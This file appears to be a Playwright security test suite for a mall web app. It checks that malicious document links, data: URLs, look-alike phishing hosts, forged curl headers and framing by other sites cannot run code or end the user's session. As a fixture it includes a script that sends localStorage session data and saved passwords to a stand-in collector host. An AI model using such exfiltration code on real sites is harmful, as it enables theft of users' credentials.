/**
 * Roads an attacker would take, on the production-like build with a logged-in user: links that make
 * the web page download hostile bytes, and every page of the table under the built policy.
 */
import { framingSite } from './framingSite'
import { expect, test, type BrowserContext, type Page, type Route } from '@playwright/test'
import { pagePaths } from './pageTable'
import { PRODUCTION_ENV, PRODUCTION_URL } from './production'

const HOSTILE = 'https://files.hostile.test'
const COLLECTOR = 'https://collect.hostile.test'
/**
 * Lets the app's scripts read answers from another origin. A custom request header makes the
 * browser send an OPTIONS preflight first, which needs these headers as well.
 */
const CORS = { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*', 'access-control-allow-methods': '*' }

/** A page that, run in the app's origin, would send the session and the saved passwords away. */
const STEALING_PAGE = `<!doctype html><script>
  new Image().src = '${COLLECTOR}/?u=' + encodeURIComponent(localStorage.getItem('USERINFO')) +
    '&l=' + encodeURIComponent(localStorage.getItem('USERLIST'));
</script>`

const USER = { uid: 'u1', euid: 'ZXVpZCs/PQ==', strEncode: 'secret-session', companyCode: '1000', appBing: true, addressName: '康宁大药房' }

/**
 * One record per test, filled by route and event handlers while the test runs, so an expectation
 * on something still to come has to poll it.
 */
interface Watch {
  stolen: string[]
  downloads: string[]
  popups: Page[]
  violations: string[]
}

/** Answers every server of the build with an empty success, and the hostile hosts with `hostile`. */
async function routeServers(context: BrowserContext, hostile: (route: Route) => Promise<void>, watch: Watch): Promise<void> {
  const servers = [PRODUCTION_ENV.VITE_API_URL, PRODUCTION_ENV.VITE_POINT_URL, PRODUCTION_ENV.VITE_CFAPI_URL, PRODUCTION_ENV.VITE_CFUL_URL]
  for (const server of servers) {
    // Playwright tries the route registered last first, so a test that adds its own route for one
    // of these servers after this call overrides the general answer.
    await context.route(`${server}/**`, (route) =>
      route.request().method() === 'OPTIONS'
        ? route.fulfill({ status: 204, headers: CORS })
        : route.fulfill({ json: { result: 'success', code: 200, data: {} }, headers: CORS }),
    )
  }
  await context.route(`${HOSTILE}/**`, hostile)
  await context.route(`${COLLECTOR}/**`, (route) => {
    watch.stolen.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
}

async function openApp(context: BrowserContext, hash: string, watch: Watch): Promise<Page> {
  // Runs before the app's own scripts in each new document, so the app finds a session at its
  // first read. The function is serialised into the page and cannot see this module, hence USER
  // goes in as an argument.
  await context.addInitScript((user) => {
    localStorage.setItem('USERINFO', JSON.stringify(user))
    localStorage.setItem('USERLIST', JSON.stringify([{ account: 'u1', password: 'sealed' }]))
    document.addEventListener('securitypolicyviolation', (event) => {
      // Page code cannot reach the Watch object, so the event is printed and the console listener
      // below picks it up by its text.
      console.error(`policy violation: ${event.violatedDirective} ${event.blockedURI}`)
    })
  }, USER)
  const page = await context.newPage()
  // The listeners are attached before the first navigation because a link with download=1 can open
  // or save a file without a tap.
  page.on('popup', (popup) => watch.popups.push(popup))
  page.on('download', (download) => watch.downloads.push(download.url()))
  page.on('console', (message) => {
    // Matches the line printed above as well as the browser's own message, so one violation may be
    // recorded twice; compare with an empty list, not with a count.
    if (/policy violation|Content Security Policy/i.test(message.text())) watch.violations.push(message.text())
  })
  await page.goto(`${PRODUCTION_URL}#/${hash}`)
  return page
}

const newWatch = (): Watch => ({ stolen: [], downloads: [], popups: [], violations: [] })

function documentLink(query: Record<string, string>): string {
  // URLSearchParams encodes each value once more. A curl line that is already encoded goes out
  // twice encoded: its space becomes %20, then %2520, and reading the query gives back %20.
  return `pages/web/web?${new URLSearchParams(query)}`
}

test.describe('document mode runs nothing a link sends', () => {
  const htmlAnswer = (route: Route) => route.fulfill({ body: STEALING_PAGE, contentType: 'text/html', headers: CORS })

  test.afterEach(async ({ context }) => {
    await context.close()
  })

  for (const [name, query] of [
    ['an outside host answering a page', { download: '1', url: `${HOSTILE}/licence.pdf` }],
    ['a curl line to that host', { download: '1', curl: encodeURIComponent(`curl '${HOSTILE}/licence.pdf'`) }],
  ] as const) {
    test(`${name}: the bytes are only saved as a file`, async ({ context }) => {
      const watch = newWatch()
      await routeServers(context, htmlAnswer, watch)
      const page = await openApp(context, documentLink(query), watch)
      const open = page.getByRole('button', { name: '打开文件' })
      await open.click()
      await expect(page.getByText('文件已下载')).toBeVisible()
      // Lower bounds instead of exact counts: the launch may save a file by itself, so the number
      // after one tap is not fixed.
      await expect.poll(() => watch.downloads.length).toBeGreaterThan(0)
      await open.click()
      await expect.poll(() => watch.downloads.length).toBeGreaterThan(1)
      expect(watch.popups).toEqual([])
      expect(watch.stolen).toEqual([])
      // A blob: address belongs to the app's origin, so opened as a page its script could read the
      // session; saved as a file it does not run there. The polls above ensure the list is not
      // empty, for which every() would be true as well.
      expect(watch.downloads.every((url) => url.startsWith('blob:'))).toBe(true)
    })
  }

  test('a data address is refused as a failed download', async ({ context }) => {
    const watch = newWatch()
    await routeServers(context, htmlAnswer, watch)
    // The bytes sit in the link itself, so no routed host has to answer for them to arrive.
    const page = await openApp(context, documentLink({ download: '1', url: `data:text/html,${STEALING_PAGE}` }), watch)
    await expect(page.getByText('下载失败请重试')).toBeVisible()
    await page.getByRole('button', { name: '打开文件' }).click()
    await expect(page.getByText('下载失败请重试')).toBeVisible()
    expect(watch.downloads).toEqual([])
    expect(watch.popups).toEqual([])
    expect(watch.stolen).toEqual([])
  })

  test('a PDF still opens', async ({ context }) => {
    const watch = newWatch()
    // The generic content type does not tell that this is a PDF; only the body and the .pdf in the
    // address do.
    await routeServers(context, (route) => route.fulfill({ body: '%PDF-1.4\n%%EOF\n', contentType: 'application/octet-stream', headers: CORS }), watch)
    const page = await openApp(context, documentLink({ download: '1', url: `${HOSTILE}/licence.pdf` }), watch)
    await expect(page.getByText('文件已下载')).toBeVisible()
    await expect.poll(() => watch.popups.length).toBe(1)
    // The popup event can come before the new window has its final address, so the blob: address
    // is waited for.
    await watch.popups[0].waitForURL(/^blob:/)
    expect(watch.downloads).toEqual([])
  })
})

test('every page opens under the built policy without a violation', async ({ context }) => {
  // The 77 loads share these 240 seconds, about 3.1 seconds each, and every one waits for a quiet
  // network.
  test.setTimeout(240_000)
  const watch = newWatch()
  await routeServers(context, (route) => route.fulfill({ status: 404 }), watch)
  const paths = pagePaths()
  // Pins the size of the table, so an empty or shortened one cannot let the loop pass with pages
  // left out. Adding a page means changing this number.
  expect(paths).toHaveLength(77)
  const page = await openApp(context, 'pages/index/index', watch)
  const html = await (await page.request.get(PRODUCTION_URL)).text()
  // Without the policy in the served HTML, an empty list of violations would prove nothing.
  expect(html).toContain('http-equiv="Content-Security-Policy"')
  for (const path of paths) {
    // Going from one hash to another stays in the same document. The blank page in between forces
    // a full load, so each path starts the app anew under the policy.
    await page.goto('about:blank')
    await page.goto(`${PRODUCTION_URL}#/${path}`)
    // Zero children or a missing #app is falsy and keeps the wait going until something is
    // mounted.
    await page.waitForFunction(() => document.querySelector('#app')?.childElementCount, undefined, { timeout: 10_000 })
    await page.waitForLoadState('networkidle')
    // The list is never emptied between pages, but the first violation ends the test, so the path
    // in the message is the page where it was noticed.
    expect(watch.violations, path).toEqual([])
  }
})

test.describe('a link or an outside host cannot pose as the app nor end its session', () => {
  test.afterEach(async ({ context }) => {
    await context.close()
  })

  // Starts like a host of the mall while its registrable end is hostile.test, and is long enough
  // that the bar has to cut it.
  const LOOK_ALIKE = 'mall.lirapo.test.secure-login-account-verification-centre.hostile.test'

  test('a launch link onto an outside site stops at a page that names the host, under no title of the link', async ({ context }) => {
    const watch = newWatch()
    const framed: string[] = []
    await routeServers(context, (route) => route.fulfill({ status: 404 }), watch)
    await context.route(`https://${LOOK_ALIKE}/**`, (route) => {
      framed.push(route.request().url())
      return route.fulfill({ body: '<!doctype html><form method="post"><input name="password"></form>', contentType: 'text/html' })
    })
    const page = await openApp(context, `pages/web/web?${new URLSearchParams({ url: `https://${LOOK_ALIKE}/login`, title: '用户登录' })}`, watch)
    await expect(page.locator('[data-test="outside-ask"]')).toContainText(LOOK_ALIKE)
    await expect(page.locator('.web__title')).toHaveText('外部网页')
    await expect(page.getByText('用户登录')).toHaveCount(0)
    expect(await page.title()).not.toContain('用户登录')
    await expect(page.locator('iframe')).toHaveCount(0)

    // The bar's host line is cut at its start: its last characters, the registrable end, are in view.
    const line = page.locator('[data-test="outside-host"]')
    // Measures single characters with a Range, since the text content stays whole however much of
    // it is cut from view. The host must be the first text node inside the bdi element.
    const view = await line.evaluate((element) => {
      const box = element.getBoundingClientRect()
      const text = element.querySelector('bdi')!.firstChild as Text
      const at = (from: number, to: number) => {
        const range = document.createRange()
        range.setStart(text, from)
        range.setEnd(text, to)
        return range.getBoundingClientRect()
      }
      const last = at(text.length - 1, text.length)
      const first = at(0, 1)
      // Half a pixel allows for fractional layout: with a right edge at 300, a last character
      // ending at 300.4 counts as inside, one at 300.6 does not.
      return { cut: element.scrollWidth > element.clientWidth, lastInside: last.left >= box.left && last.right <= box.right + 0.5, firstOutside: first.right <= box.left }
    })
    expect(view).toEqual({ cut: true, lastInside: true, firstOutside: true })
    expect(framed).toEqual([])

    await page.getByRole('button', { name: '继续访问' }).click()
    // Without allow-same-origin the framed page gets an opaque origin, without allow-forms it
    // cannot submit its form, and without top navigation it cannot replace the app. The match is
    // exact, so an added token fails here.
    await expect(page.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-popups allow-popups-to-escape-sandbox')
    await expect.poll(() => framed.length).toBe(1)
  })

  test('an outside host answering a session end leaves the user logged in', async ({ context }) => {
    const watch = newWatch()
    // Only the outside host gives this answer; the build's own servers keep answering with
    // success.
    await routeServers(context, (route) => route.fulfill({ json: { authNumber: 1004 }, headers: CORS }), watch)
    const page = await openApp(context, documentLink({ download: 'base64', curl: encodeURIComponent(`curl '${HOSTILE}/licence'`) }), watch)
    await page.getByRole('button', { name: '打开文件' }).click()
    await expect(page.getByText('下载失败请重试')).toBeVisible()
    // Checked after the failure text is visible, when the answer has already been dealt with.
    await expect(page.getByText('您的账号已在其他设备登录')).toHaveCount(0)
    expect(await page.evaluate(() => localStorage.getItem('USERINFO'))).toContain('secret-session')
  })

  test("a curl line's own session headers do not reach the mall's document path", async ({ context }) => {
    const watch = newWatch()
    await routeServers(context, (route) => route.fulfill({ status: 404 }), watch)
    const arrived: Array<Record<string, string>> = []
    await context.route(`${PRODUCTION_ENV.VITE_API_URL}/FirstTrade/dowsPdfFile**`, (route) => {
      // Preflights are answered apart, so that `arrived` holds real requests only and its length
      // can be exactly one.
      if (route.request().method() === 'OPTIONS') return route.fulfill({ status: 204, headers: CORS })
      arrived.push(route.request().headers())
      return route.fulfill({ json: { imagesBase64: 'JVBERi0xLjQKJSVFT0YK' }, headers: CORS })
    })
    const line = `curl -H 'promotionCode: FORGED' -H 'strEncode: forged' -H 'Accept: application/json' '${PRODUCTION_ENV.VITE_API_URL}/FirstTrade/dowsPdfFile?pk=1'`
    const page = await openApp(context, documentLink({ download: 'base64', curl: encodeURIComponent(line) }), watch)
    await page.getByRole('button', { name: '打开文件' }).click()
    await expect(page.getByText('文件已下载')).toBeVisible()
    expect(arrived).toHaveLength(1)
    // Playwright gives header names in lower case, so promotionCode has to be looked up as
    // promotioncode.
    expect(arrived[0].promotioncode).toBeUndefined()
    expect(arrived[0].strencode).toBeUndefined()
    // The harmless header of the same line still arrives, which shows that headers are dropped by
    // name and not altogether.
    expect(arrived[0].accept).toBe('application/json')
  })

  test("another site's frame gets a notice that opens the app in a window of its own, and the app does not start", async ({ context }) => {
    const watch = newWatch()
    const served: string[] = []
    await routeServers(context, (route) => route.fulfill({ status: 404 }), watch)
    for (const server of [PRODUCTION_ENV.VITE_API_URL, PRODUCTION_ENV.VITE_POINT_URL]) {
      await context.route(`${server}/**`, (route) => {
        served.push(route.request().url())
        return route.fulfill({ json: {}, headers: CORS })
      })
    }
    // A real page of another origin on this machine: the browser lets no public page frame a loopback address.
    const framer = await framingSite(`${PRODUCTION_URL}#/pages/index/index`)
    try {
      const page = await openApp(context, 'pages/index/index', watch)
      await page.waitForLoadState('networkidle')
      // Forgets the calls of the normal start above, so that what follows counts for the framed
      // load alone. The array is emptied in place because the route handlers hold on to it.
      served.length = 0
      await page.goto(framer.url)
      const frame = page.frameLocator('iframe')
      await expect(frame.locator('[data-test="framed"]')).toContainText('不能在其他网站的页面中打开')
      await expect(frame.getByRole('link', { name: '在新窗口中打开 Lirapo' })).toHaveAttribute('target', '_blank')
      await expect(frame.locator('#app')).toHaveCount(0)
      // A late call would be missed if the list were compared before the network is quiet.
      await page.waitForLoadState('networkidle')
      expect(served).toEqual([])
    } finally {
      // Also runs when an expectation fails, so the local site does not outlive the test.
      await framer.close()
    }
  })
})
